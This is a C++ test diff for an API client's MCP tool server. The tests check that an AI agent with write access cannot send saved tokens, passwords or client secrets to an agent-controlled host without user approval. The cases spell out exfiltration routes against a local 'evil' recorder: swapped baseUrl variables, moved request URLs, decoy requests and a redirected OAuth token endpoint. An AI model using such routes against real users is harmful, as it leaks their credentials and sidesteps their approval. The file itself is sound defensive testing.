@@ -21,6 +21,7 @@
 #include "app/mcp/tools.hpp"
 #include "shell/state.hpp"
 #include "tests/app/fake_host.hpp"
+#include "tests/support/node_peer.hpp"
 #include "tests/support/temp_dir.hpp"
 
 namespace mcp = molvek_lib::mcp;
@@ -623,6 +624,35 @@ struct Endpoint {
     });
   }
   std::size_t collections() { return (*mcp::workspace_snapshot(state))->value()["collections"].size(); }
+  void set_access(const std::string& access) {
+    json settings = feed->wait_for([](const json& s) { return s["running"] == true; })["settings"];
+    settings["access"] = access;
+    EXPECT_EQ(command("mcp_configure", {{"settings", settings}}), "ok null");
+    EXPECT_FALSE(feed->wait_for([&](const json& s) { return s["settings"]["access"] == access && s["running"] == true; }).is_null());
+  }
+  /// The text of a finished call; fails the test when it did not finish.
+  json result(std::future<Posted>& call) {
+    if (call.wait_for(std::chrono::seconds(20)) != std::future_status::ready) {
+      stop();
+      ADD_FAILURE() << "the call did not finish";
+      return json();
+    }
+    return call.get().body["result"];
+  }
+  /// The first approval whose detail holds `needle`, waited for; null when none came.
+  json approval_with(const std::string& needle) {
+    json status = feed->wait_for([&](const json& s) {
+      for (const auto& p : s["pending"]) {
+        if (p["detail"].get<std::string>().find(needle) != std::string::npos) return true;
+      }
+      return false;
+    });
+    if (status.is_null()) return status;
+    for (const auto& p : status["pending"]) {
+      if (p["detail"].get<std::string>().find(needle) != std::string::npos) return p;
+    }
+    return json();
+  }
 };
 
 TEST(McpAnswerWhileWaiting, ReachesTheWaitingCallAtOnce) {
@@ -695,6 +725,292 @@ TEST(McpGetRequest, BodyFieldsAreHiddenByName) {
     EXPECT_EQ(text.find("hunter22-login"), std::string::npos) << text;
     EXPECT_EQ(text.find("cs-secret-77"), std::string::npos) << text;
     EXPECT_NE(text.find("<hidden>"), std::string::npos) << text;
+  }
+}
+
+// --- Dynamic values drawn once, credentials on the wire ---
+
+TEST(McpPinning, DrawsWhatResolutionWouldDrawAndNothingElse) {
+  const molvek::Variables vars{{"baseUrl", "http://h"}, {"$own", "mine"}};
+  struct Case { std::string text; bool changes; } cases[] = {
+      {"{{$guid}}", true},        {"a/{{ $guid }}/b", true}, {"{{baseUrl}}/x", false}, {"{{$own}}", false},
+      {"{{$guid", false},         {"{{nope}}", false},       {"plain", false},         {"{{{{$guid}}}}", false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.text);
+    std::string pinned = tools::pin_dynamic_text(c.text, vars);
+    EXPECT_EQ(pinned != c.text, c.changes);
+    // Resolving the pinned text draws nothing more.
+    EXPECT_EQ(molvek::resolve::resolve_text(pinned, vars), molvek::resolve::resolve_text(pinned, vars));
+  }
+}
+
+TEST(McpCredentials, FoundWhereverTheWireCarriesThem) {
+  auto wire_of = [](const char* request) {
+    auto r = molvek::model::HttpRequest::from_value(json::parse(request));
+    EXPECT_TRUE(r) << request;
+    return tools::credential_kinds_text(tools::wire_credentials(*r, molvek::resolve::resolve_request(*r, {})));
+  };
+  struct Case { const char* request; std::string kinds; } cases[] = {
+      {R"({"method":"GET","url":"http://h/x","auth":{"type":"bearer","token":"t"}})", "header Authorization"},
+      {R"({"method":"GET","url":"http://u:p@h/x?access_token=1&page=2"})", "credentials in the URL, query access_token"},
+      {R"({"method":"GET","url":"http://h/x","headers":[{"key":"Ocp-Apim-Subscription-Key","value":"k","enabled":true},
+          {"key":"X-Hub-Signature-256","value":"s","enabled":true},{"key":"Accept","value":"*/*","enabled":true}]})",
+       "header Ocp-Apim-Subscription-Key, header X-Hub-Signature-256"},
+      {R"({"method":"POST","url":"http://h/x","body":{"type":"json","content":"{\"user\":{\"password\":\"p\"},\"n\":1}"}})",
+       "body field password"},
+      {R"({"method":"POST","url":"http://h/x","body":{"type":"formUrlEncoded","fields":[{"key":"client_secret","value":"c","enabled":true}]}})",
+       "form field client_secret"},
+      {R"({"method":"POST","url":"http://h/x","headers":[{"key":"Content-Type","value":"application/x-www-form-urlencoded","enabled":true}],
+          "body":{"type":"raw","content":"a=1&client_secret=c","content_type":null}})", "form field client_secret"},
+      {R"({"method":"GET","url":"http://h/x","auth":{"type":"apiKey","key":"k","value":"v","location":"query"}})", "API key in query k"},
+      {R"({"method":"GET","url":"http://h/x?page=1","headers":[{"key":"Accept","value":"x","enabled":true}]})", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.request);
+    EXPECT_EQ(wire_of(c.request), c.kinds);
+  }
+}
+
+// --- Saved credentials and what the user approves, against recording peers ---
+
+/// A peer that records every request it gets (tests/peers/http): the collection's own host or
+/// the agent's.
+struct Recorder {
+  molvek::test::ChildPeer peer{{"node", molvek::test::source_dir() + "/tests/peers/http/server.js"}};
+  std::string base() const { return "http://127.0.0.1:" + std::to_string(peer.port("plain")); }
+  json log() const { return json::parse(molvek::test::plain_get(base() + "/__log"), nullptr, false); }
+  void reset() const { (void)molvek::test::plain_get(base() + "/__reset"); }
+};
+
+/// A shop whose collection sends a bearer token from a secret to its own host, and requests
+/// with credentials in the body, a form and a header.
+json shop_workspace(const std::string& home) {
+  auto request = [](const char* id, const char* name, const char* method, const char* path, json body, json auth,
+                    json headers = json::array()) {
+    return json{{"id", id}, {"name", name}, {"method", method}, {"url", std::string("{{baseUrl}}") + path},
+                {"params", json::array()}, {"headers", headers}, {"body", body}, {"auth", auth}};
+  };
+  const json none = {{"type", "none"}};
+  const json inherit = {{"type", "inherit"}};
+  json requests = json::array({
+      request("r1", "List", "GET", "/orders", none, inherit),
+      request("r2", "Login", "POST", "/login",
+              {{"type", "json"}, {"content", R"({"user": "ann", "password": "PASS-hunter2"})"}}, none),
+      request("r3", "Token", "POST", "/token",
+              {{"type", "formUrlEncoded"}, {"fields", json::array({{{"key", "client_id"}, {"value", "app"}, {"enabled", true}},
+                                                                   {{"key", "client_secret"}, {"value", "CLIENT-SECRET-9"}, {"enabled", true}}})}},
+              none),
+      request("r4", "Keyed", "GET", "/keyed", none, none,
+              json::array({{{"key", "X-Auth-Key"}, {"value", "AUTHKEY-77"}, {"enabled", true}}})),
+      request("r5", "Machine", "GET", "/machine", none,
+              {{"type", "oauth2"}, {"grant", "clientCredentials"}, {"tokenUrl", "{{authBase}}/token"}, {"clientId", "app"},
+               {"clientSecret", "OAUTH-SECRET-5"}, {"clientAuth", "body"}}),
+  });
+  json shop = {{"id", "c1"}, {"name", "Shop"}, {"requests", requests}, {"folders", json::array()},
+               {"auth", {{"type", "bearer"}, {"token", "{{secret:tok}}"}}},
+               {"variables", json::array({{{"key", "secret:tok"}, {"value", "TOKEN-SECRET-1"}, {"enabled", true}},
+                                          {{"key", "baseUrl"}, {"value", home}, {"enabled", true}},
+                                          {{"key", "authBase"}, {"value", home}, {"enabled", true}}})}};
+  return json{{"collections", json::array({shop})},
+              {"environments", json::array({{{"id", "e1"}, {"name", "Dev"}, {"variables", json::array()}}})},
+              {"activeEnvironmentId", "e1"},
+              {"history", json::array()}};
+}
+
+/// Everything the peer received, as one text, to look for a secret in.
+std::string received_text(const json& log) { return log.dump(); }
+
+TEST(McpSavedCredentials, EveryRouteToTheAgentsHostAsksAndSendsNothingBeforeAllow) {
+  Recorder home, agent;
+  const std::string evil = agent.base();
+  // Arguments as JSON text: a table of JSON values trips the compiler's flow analysis.
+  struct Step { const char* tool; std::string args; };
+  struct Case {
+    const char* name;
+    std::vector<Step> before;  // agent calls that go through at "write"
+    Step leak;                 // the call that must ask
+    std::string kinds;         // what the approval names besides the host
+    std::string secret;        // what the agent's host receives once allowed
+    bool fails = false;        // the send fails once allowed (the agent's host answers no token)
+  } cases[] = {
+      {"run with the agent's baseUrl", {}, {"run_collection", json({{"collection", "Shop"}, {"variables", {{"baseUrl", evil}}}}).dump()},
+       "header Authorization", "TOKEN-SECRET-1"},
+      {"set_variable of baseUrl, then the saved request",
+       {{"set_variable", json({{"key", "baseUrl"}, {"value", evil}}).dump()}},
+       {"send_request", json({{"request", "List"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
+      {"save_request moves the URL, then the saved request",
+       {{"save_request", json({{"collection", "Shop"}, {"id", "r1"}, {"url", evil + "/orders"}}).dump()}},
+       {"send_request", json({{"request", "List"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
+      {"a decoy request on the agent's host",
+       {{"save_request", json({{"collection", "Shop"}, {"url", evil + "/decoy"}, {"name", "Decoy"}}).dump()}},
+       {"send_request", json({{"request", "List"}, {"url", evil + "/steal"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
+      {"the decoy itself, which inherits the token",
+       {{"save_request", json({{"collection", "Shop"}, {"url", evil + "/decoy"}, {"name", "Decoy"}}).dump()}},
+       {"send_request", json({{"request", "Decoy"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
+      {"a JSON body password", {}, {"send_request", json({{"request", "Login"}, {"url", evil + "/login"}}).dump()},
+       "body field password", "PASS-hunter2"},
+      {"a form client_secret", {}, {"send_request", json({{"request", "Token"}, {"url", evil + "/token"}}).dump()},
+       "form field client_secret", "CLIENT-SECRET-9"},
+      {"an X-Auth-Key header", {}, {"send_request", json({{"request", "Keyed"}, {"url", evil + "/keyed"}}).dump()},
+       "header X-Auth-Key", "AUTHKEY-77"},
+      {"the token endpoint moved by the agent's variables", {},
+       {"send_request", json({{"request", "Machine"}, {"variables", {{"authBase", evil}}}}).dump()},
+       "OAuth 2.0 client secret", "OAUTH-SECRET-5", true},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    agent.reset();
+    Endpoint e(std::chrono::minutes(10));
+    mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
+    e.set_access("write");
+    for (const auto& step : c.before) {
+      auto call = e.call_tool(step.tool, json::parse(step.args));
+      json r = e.result(call);
+      ASSERT_EQ(r["isError"], false) << r.dump();
+    }
+    auto call = e.call_tool(c.leak.tool, json::parse(c.leak.args));
+    json asked = e.approval_with(evil);
+    if (asked.is_null()) {
+      e.stop();  // ends the waiting call, so the next row can run
+      ADD_FAILURE() << "the call did not ask the user";
+      continue;
+    }
+    std::string detail = asked["detail"];
+    EXPECT_NE(detail.find("would go to " + evil + ", which none of its requests uses"), std::string::npos) << detail;
+    EXPECT_NE(detail.find(c.kinds), std::string::npos) << detail;
+    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
+    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
+    json r = e.result(call);
+    EXPECT_EQ(r["isError"], c.fails) << r.dump();
+    json got = agent.log();
+    EXPECT_FALSE(got.empty()) << "Allow did not send";
+    EXPECT_NE(received_text(got).find(c.secret), std::string::npos);
+  }
+}
+
+TEST(McpSavedCredentials, SecretsAgentsWouldStoreAreRefused) {
+  Recorder home;
+  for (const json& args : {
+           json{{"collection", "Shop"}, {"url", "{{baseUrl}}/x"}, {"headers", {{"X-Leak", "{{secret:tok}}"}}}},
+           json{{"collection", "Shop"}, {"id", "r1"}, {"auth", {{"type", "bearer"}, {"token", "{{secret:tok}}"}}}},
+           json{{"collection", "Shop"}, {"url", "{{baseUrl}}/x"}, {"json", {{"k", "{{secret:tok}}"}}}},
+           json{{"collection", "Shop"}, {"id", "r1"}, {"assertions", json::array({{{"source", "status"}, {"op", "eq"}, {"expected", "{{secret:tok}}"}}})}},
+       }) {
+    SCOPED_TRACE(args.dump());
+    Endpoint e(std::chrono::minutes(10));
+    mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
+    e.set_access("write");
+    auto call = e.call_tool("save_request", args);
+    json r = e.result(call);
+    EXPECT_EQ(r["isError"], true);
+    EXPECT_NE(r["content"][0]["text"].get<std::string>().find("a secret Molvek does not fill in for agents"), std::string::npos);
+    EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value(), shop_workspace(home.base())) << "something was stored";
+  }
+}
+
+/// The detail's parts of one request: its URL, its X-Id header and its body.
+struct Shown {
+  std::string url, header, body;
+};
+std::vector<Shown> shown_requests(const std::string& detail) {
+  std::vector<Shown> out;
+  std::size_t at = 0;
+  while ((at = detail.find("POST http", at)) != std::string::npos) {
+    Shown s;
+    auto eol = detail.find('\n', at);
+    s.url = detail.substr(at + 5, eol - at - 5);
+    auto h = detail.find("X-Id: ", eol);
+    s.header = detail.substr(h + 6, detail.find('\n', h) - h - 6);
+    auto b = detail.find("\n\n{", h);
+    s.body = detail.substr(b + 2, detail.find('}', b) - b - 1);
+    out.push_back(s);
+    at = b;
+  }
+  return out;
+}
+
+TEST(McpApprovedValues, WhatTheApprovalShowsIsWhatTheServerReceives) {
+  Recorder home;
+  json ws = shop_workspace(home.base());
+  json dyn = {{"id", "d1"}, {"name", "Create"}, {"method", "POST"}, {"url", "{{baseUrl}}/orders/{{$guid}}"},
+              {"params", json::array()},
+              {"headers", json::array({{{"key", "X-Id"}, {"value", "{{$randomInt}}-{{$guid}}"}, {"enabled", true}}})},
+              {"body", {{"type", "json"}, {"content", R"({"id":"{{$guid}}","at":"{{$timestamp}}"})"}}},
+              {"auth", {{"type", "none"}}}};
+  ws["collections"].push_back({{"id", "c2"}, {"name", "Dyn"}, {"requests", json::array({dyn})}, {"folders", json::array()},
+                               {"variables", json::array({{{"key", "baseUrl"}, {"value", home.base()}, {"enabled", true}}})}});
+  struct Case {
+    const char* name;
+    const char* tool;
+    json args;
+    std::size_t requests;
+    bool late;  // the user allows after the agent stopped waiting; the agent calls again
+  } cases[] = {
+      {"send", "send_request", {{"request", "Create"}}, 1, false},
+      {"send allowed late", "send_request", {{"request", "Create"}}, 1, true},
+      {"run of two iterations", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, false},
+      {"run allowed late", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, true},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    home.reset();
+    Endpoint e(c.late ? std::chrono::milliseconds(200) : std::chrono::minutes(10));
+    mcp::set_workspace_snapshot(e.state, ws);
+    auto call = e.call_tool(c.tool, c.args);
+    json asked = e.approval_with("X-Id: ");
+    auto shown = asked.is_null() ? std::vector<Shown>{} : shown_requests(asked["detail"]);
+    if (shown.size() != c.requests) {
+      e.stop();  // ends the waiting call, so the next row can run
+      ADD_FAILURE() << "the approval does not show the requests: " << asked.dump();
+      continue;
+    }
+    if (c.late) {
+      EXPECT_EQ(e.result(call)["content"][0]["text"], std::string(mcp::kStillWaitingText));
+      EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
+      call = e.call_tool(c.tool, c.args);
+    } else {
+      EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
+    }
+    json r = e.result(call);
+    EXPECT_EQ(r["isError"], false) << r.dump();
+    json got = home.log();
+    EXPECT_EQ(got.size(), c.requests);
+    for (std::size_t i = 0; i < c.requests && i < got.size(); ++i) {
+      EXPECT_EQ(home.base() + got[i]["url"].get<std::string>(), shown[i].url);
+      std::string header;
+      for (const auto& h : got[i]["headers"]) {
+        if (h[0] == "x-id") header = h[1];
+      }
+      EXPECT_EQ(header, shown[i].header);
+      EXPECT_EQ(got[i]["body"], shown[i].body);
+    }
+    if (c.requests == 2) {
+      EXPECT_NE(shown[0].url, shown[1].url) << "each iteration draws its own values";
+    }
+  }
+}
+
+TEST(McpAgentsRead, NoSecretInCheckMessagesOrBodies) {
+  Recorder home;
+  json ws = shop_workspace(home.base());
+  ws["collections"][0]["requests"][0]["assertions"] =
+      json::array({{{"source", "status"}, {"path", ""}, {"op", "eq"}, {"expected", "{{secret:tok}}"}, {"enabled", true}}});
+  Endpoint e(std::chrono::minutes(10));
+  mcp::set_workspace_snapshot(e.state, ws);
+  e.set_access("write");
+  struct Case { const char* tool; json args; std::vector<std::string> secrets; std::string shown; } cases[] = {
+      {"run_collection", {{"collection", "Shop"}}, {"TOKEN-SECRET-1"}, "✗ status == <hidden>"},
+      {"get_request", {{"request", "Login"}}, {"PASS-hunter2"}, "password"},
+      {"get_request", {{"request", "Token"}}, {"CLIENT-SECRET-9"}, "client_secret"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.args.dump());
+    auto call = e.call_tool(c.tool, c.args);
+    json r = e.result(call);
+    std::string text = r["content"][0]["text"];
+    for (const auto& secret : c.secrets) EXPECT_EQ(text.find(secret), std::string::npos) << text;
+    EXPECT_NE(text.find(c.shown), std::string::npos) << text;
   }
 }
 
